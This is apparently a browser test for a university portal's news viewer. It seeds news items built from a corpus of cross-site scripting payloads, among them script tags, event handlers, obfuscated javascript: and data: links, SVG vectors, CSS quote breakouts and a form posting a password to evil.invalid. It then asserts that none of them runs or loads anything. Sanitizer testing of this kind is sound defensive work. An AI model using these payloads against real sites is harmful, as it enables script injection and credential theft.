// Hostile news HTML in Chromium: every item tries to run code, load something from a foreign host
// or hand off a javascript: address; none of it may happen, while the text and the http(s)
// pictures still show.
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import {
  APP_URL,
  STUDENT,
  launchBrowser,
  openDialogs,
  openPhone,
  resetPortal,
  seedNews,
  signIn,
  withScreenshotOnFailure,
  pageIsStill,
  portalSettled,
} from '../lib.mjs';

// The one picture host besides the portal; the test answers it with a picture of the portal's.
const IMAGES = 'https://images.quorin-news.test';
/**
 * An origin is scheme, host and port together, so the portal's host on another port would count as
 * foreign. Entries must be bare origins without a path, since they are compared with url.origin.
 */
const ALLOWED_ORIGINS = new Set([new URL(APP_URL).origin, IMAGES]);

/** A payload that leaves a trace whichever way it runs. */
const run = (tag) => `window.__pwned='${tag}';fetch('http://evil.invalid/${tag}');alert('${tag}')`;

/**
 * Each item: its HTML, the texts it must show, the pictures (by alt text) that must load, the
 * texts that must not show, and the texts of links that must hand nothing off when tapped.
 */
const CORPUS = [
  {
    title: 'Script tags',
    html:
      `<p>Before the scripts.</p><script>${run('script')}</script>` +
      `<SCRIPT src="http://evil.invalid/x.js"></SCRIPT><scr<script>ipt>${run('split-script')}</script>` +
      `<p>After the scripts.</p><script>${run('unclosed')}`,
    // "<scr<script>ipt>" is an odd element followed by text, in browsers as here: inert text
    texts: ['Before the scripts.', 'After the scripts.', /^ipt>window\.__pwned='split-script'/],
  },
  {
    title: 'Inline event handlers',
    html:
      `<p onclick="${run('onclick')}" onmouseover="${run('onmouseover')}">Tap this paragraph</p>` +
      `<div onload="${run('div-onload')}"><b onclick="${run('b-onclick')}">Bold with a handler</b></div>` +
      `<details open ontoggle="${run('ontoggle')}"><summary>Summary line</summary>Details body</details>` +
      `<img src="{{base}}/uploads/news/sports.png" alt="Sports picture" onload="${run('img-onload')}" onerror="${run('img-onerror')}">` +
      `<img src=x onerror="${run('src-x')}"><img src="javascript:${run('img-js')}"><img """><script>${run('quotes')}</script>">`,
    texts: ['Tap this paragraph', 'Bold with a handler', 'Summary line', 'Details body'],
    images: ['Sports picture'],
    taps: ['Tap this paragraph', 'Bold with a handler'],
  },
  {
    title: 'javascript: links',
    html:
      `<p><a href="javascript:${run('plain')}">Plain javascript link</a></p>` +
      `<p><a href="JaVaScRiPt:${run('mixed')}">Mixed case link</a></p>` +
      `<p><a href="jav&#x61;script:${run('hex')}">Hex entity link</a></p>` +
      `<p><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run('dec')}">Decimal entity link</a></p>` +
      `<p><a href=" &#x09;java&#x0A;script:${run('ws')}">Hidden white space link</a></p>` +
      `<p><a href="vbscript:msgbox(1)">VBScript link</a></p><p><a href="//evil.invalid/x">Protocol-relative link</a></p>` +
      `<p><a href="https://www.quorin.edu/events" onclick="${run('a-onclick')}">Events page</a></p>`,
    texts: ['Plain javascript link', 'Events page'],
    taps: [
      'Plain javascript link',
      'Mixed case link',
      'Hex entity link',
      'Decimal entity link',
      'Hidden white space link',
      'VBScript link',
      'Protocol-relative link',
    ],
    opens: [['Events page', 'https://www.quorin.edu/events']],
  },
  {
    title: 'data: links and pictures',
    html:
      `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Base64 data link</a></p>` +
      `<p><a href="data:text/html,<script>${run('data-link')}</script>">Inline data link</a></p>` +
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run('data-svg')}'/>" alt="data picture">` +
      `<p>Only text is left.</p>`,
    texts: ['Only text is left.'],
    absent: ['data picture'],
    taps: ['Base64 data link', 'Inline data link'],
  },
  {
    title: 'Frames, plug-ins and srcdoc',
    html:
      `<iframe src="http://evil.invalid/frame" srcdoc="&lt;script&gt;${run('srcdoc')}&lt;/script&gt;">frame fallback</iframe>` +
      `<object data="http://evil.invalid/x.swf"><param name="src" value="x">object fallback</object>` +
      `<embed src="http://evil.invalid/e.swf"><frameset><frame src="http://evil.invalid/f"></frameset>` +
      `<portal src="http://evil.invalid/p"></portal><p>The frames are gone.</p>`,
    texts: ['The frames are gone.'],
    absent: ['frame fallback', 'object fallback'],
  },
  {
    title: 'SVG and MathML',
    html:
      `<svg onload="${run('svg-onload')}"><script>${run('svg-script')}</script><circle r="5"/></svg>` +
      `<svg><a xlink:href="javascript:${run('svg-link')}"><text>svg link text</text></a>` +
      `<style><img src=x onerror="${run('svg-style')}"></style></svg>` +
      `<math><maction actiontype="statusline" xlink:href="javascript:${run('math')}">math link</maction></math>` +
      `<p>Vector art is removed.</p>`,
    texts: ['Vector art is removed.'],
    absent: ['svg link text', 'math link'],
  },
  {
    title: 'Styles with scripts and foreign pictures',
    html:
      `<p style="background:url(javascript:${run('css-url')});width:expression(${run('expression')})">Styled paragraph</p>` +
      `<div style="background-image:url('http://evil.invalid/css.png')">Background division</div>` +
      `<style>@import 'http://evil.invalid/a.css'; body{background:url(http://evil.invalid/b.png)}</style>` +
      `<link rel="stylesheet" href="http://evil.invalid/x.css">` +
      `<img src="{{base}}/uploads/news/convocation.png" alt="Styled picture" style="background:url(http://evil.invalid/i.png)" srcset="http://evil.invalid/s.png 2x">`,
    texts: ['Styled paragraph', 'Background division'],
    images: ['Styled picture'],
  },
  {
    title: 'Refresh, base and forms',
    html:
      `<meta http-equiv="refresh" content="0;url=javascript:${run('refresh')}">` +
      `<meta http-equiv="refresh" content="1;url=http://evil.invalid/refresh"><base href="http://evil.invalid/">` +
      `<form action="http://evil.invalid/steal" method="post"><input name="password" value="x">` +
      `<button formaction="javascript:${run('formaction')}">Send form</button><textarea>typed</textarea></form>` +
      `<input autofocus onfocus="${run('onfocus')}"><select onchange="${run('select')}"><option>Option text</option></select>` +
      `<p>No form is left. Read <a href="https://www.quorin.edu/news">the news page</a>.</p>` +
      `<video poster="http://evil.invalid/p.png"><source src="http://evil.invalid/v.mp4"></video>` +
      `<audio src="http://evil.invalid/a.mp3" autoplay></audio><noscript><img src="http://evil.invalid/n.png"></noscript>`,
    texts: ['No form is left. Read the news page.'],
    absent: ['Send form', 'typed', 'Option text'],
    opens: [['the news page', 'https://www.quorin.edu/news']],
  },
  {
    title: 'Markup as text and broken markup',
    html:
      `<p>&lt;script&gt;window.__pwned=1&lt;/script&gt; is shown as text</p>` +
      `<!--<img src="--><img src=x onerror="${run('comment')}//">` +
      `<p>Malformed <b>bold <i>italic</p><p>Café, naïve, خوش آمدید</p>`,
    texts: ['<script>window.__pwned=1</script> is shown as text', 'Malformed bold italic', 'Café, naïve, خوش آمدید'],
  },
  {
    title: 'Pictures from the picture host',
    image: `${IMAGES}/header.png`,
    html:
      `<p><img src="${IMAGES}/campus.png" alt="Campus from the air" width="300" height="200"></p>` +
      `<a href="https://www.quorin.edu/gallery"><img src="${IMAGES}/gallery.png" alt="Gallery link"></a>`,
    texts: [],
    images: ['Campus from the air', 'Gallery link'],
    opens: [['Gallery link', 'https://www.quorin.edu/gallery']],
  },
  {
    // A quote in an address must not end the CSS url("…") the web image view draws it with.
    title: 'Addresses that break out of their quotes',
    image: `${IMAGES}/head.png?"),url("http://evil.invalid/header-breakout`,
    html: `<p><img src="${IMAGES}/pic.png?&quot;), url(&quot;http://evil.invalid/css-breakout" alt="Quoted address"></p><p>Quotes stay inside.</p>`,
    texts: ['Quotes stay inside.'],
    images: ['Quoted address'],
  },
  {
    title: 'A hostile header picture',
    image: `javascript:${run('header')}`,
    html: '<p>The header picture is refused.</p>',
    texts: ['The header picture is refused.'],
  },
];

/**
 * Both are set in the before hook: the browser is shared with the after hook, and the picture
 * bytes are what the test serves for the picture host.
 */
let browser;
let picture;
// The reset comes before the seeding, which it would otherwise undo. The picture is read from the
// portal, so the portal must be up before the test starts.
before(async () => {
  browser = await launchBrowser();
  await resetPortal();
  picture = Buffer.from(await (await fetch(`${APP_URL}/uploads/news/sports.png`)).arrayBuffer());
  // Ids follow the position in CORPUS, from 900 for the first item to 911 for the twelfth. The
  // expectations (texts, images, taps, opens) stay in the test and are not sent.
  await seedNews(CORPUS.map((c, i) => ({ id: String(900 + i), news_title: c.title, news: c.html, image: c.image })));
});
// Takes the seeded news out again, so that it does not stay in the portal for whatever uses it
// next.
after(async () => {
  await resetPortal();
  await browser?.close();
});

/** Whether the picture labelled `alt` has loaded. */
const loaded = (page, alt) =>
  page.evaluate(
    (label) =>
      [...document.querySelectorAll(`[aria-label="${label}"] img, img[alt="${label}"]`)].some(
        (img) => img.complete && img.naturalWidth > 0,
      ),
    alt,
  );

test('hostile news HTML runs nothing, loads nothing foreign and hands off no javascript: link', async () => {
  const { page, problems, context } = await openPhone(browser);
  const foreign = [];
  const popups = [];
  const dialogs = [];
  const navigations = [];
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (/^(data|blob):$/.test(url.protocol)) return;
    if (!ALLOWED_ORIGINS.has(url.origin)) foreign.push(request.url());
  });
  context.on('page', (p) => popups.push(p.url()));
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('framenavigated', (frame) => frame === page.mainFrame() && navigations.push(frame.url()));
  await page.addInitScript(() => {
    window.__opened = [];
    window.open = (url) => {
      window.__opened.push(String(url));
      return null;
    };
  });
  await page.route(`${IMAGES}/**`, (route) => route.fulfill({ contentType: 'image/png', body: picture }));
  await page.route('http://evil.invalid/**', (route) => route.abort('connectionrefused'));

  await withScreenshotOnFailure(page, 'hostile-html', async () => {
    await signIn(page, STUDENT);
    await page.getByRole('button', { name: 'News Feed' }).click({ timeout: 20000 });
    const expectedOpens = [];
    for (const item of CORPUS) {
      await page.getByRole('button', { name: item.title, exact: true }).click();
      await page.getByText('News Feed Detail').waitFor();
      await page.getByRole('heading', { name: item.title, exact: true }).waitFor();
      for (const text of item.texts) await page.getByText(text, { exact: true }).first().waitFor();
      for (const text of item.absent ?? [])
        assert.equal(await page.getByText(text).count(), 0, `${item.title}: ${text}`);
      for (const alt of item.images ?? []) {
        await page.getByRole('img', { name: alt, exact: true }).waitFor();
        await page.waitForFunction(
          (label) =>
            [...document.querySelectorAll(`[aria-label="${label}"] img`)].some((i) => i.complete && i.naturalWidth > 0),
          alt,
        );
        assert.ok(await loaded(page, alt), `${item.title}: ${alt} shows as a picture`);
      }
      const before = page.url();
      for (const text of item.taps ?? []) {
        await page.getByText(text, { exact: true }).click();
        assert.equal(page.url(), before, `${item.title}: tapping "${text}" goes nowhere`);
      }
      for (const [text, address] of item.opens ?? []) {
        await page
          .getByText(text, { exact: true })
          .or(page.getByRole('link', { name: text, exact: true }))
          .first()
          .click();
        expectedOpens.push(address);
        await page.waitForFunction((n) => window.__opened.length === n, expectedOpens.length);
      }
      // a timer, a refresh or a late load would have run once the page is still
      await portalSettled();
      await pageIsStill(page);
      assert.equal(await page.evaluate(() => window.__pwned), undefined, `${item.title}: no script ran`);
      assert.deepEqual(await openDialogs(page), [], item.title);
      assert.equal(await page.locator('iframe, object, embed, frame, form, svg script, [srcdoc]').count(), 0);
      assert.deepEqual(foreign, [], `${item.title}: nothing loaded from a foreign host`);
      await page.getByRole('button', { name: 'Back', exact: true }).last().click();
      await page.getByText('News Feed Detail').waitFor({ state: 'detached' });
    }
    assert.deepEqual(await page.evaluate(() => window.__opened), expectedOpens, 'only the http(s) links opened');
    assert.deepEqual(dialogs, [], 'no alert, confirm or prompt');
    assert.deepEqual(popups, [], 'no popup');
    assert.ok(
      navigations.every((url) => url.startsWith(APP_URL)),
      `the page stayed in the app: ${navigations.join(', ')}`,
    );
    assert.deepEqual(problems, []);
  });
  await context.close();
});
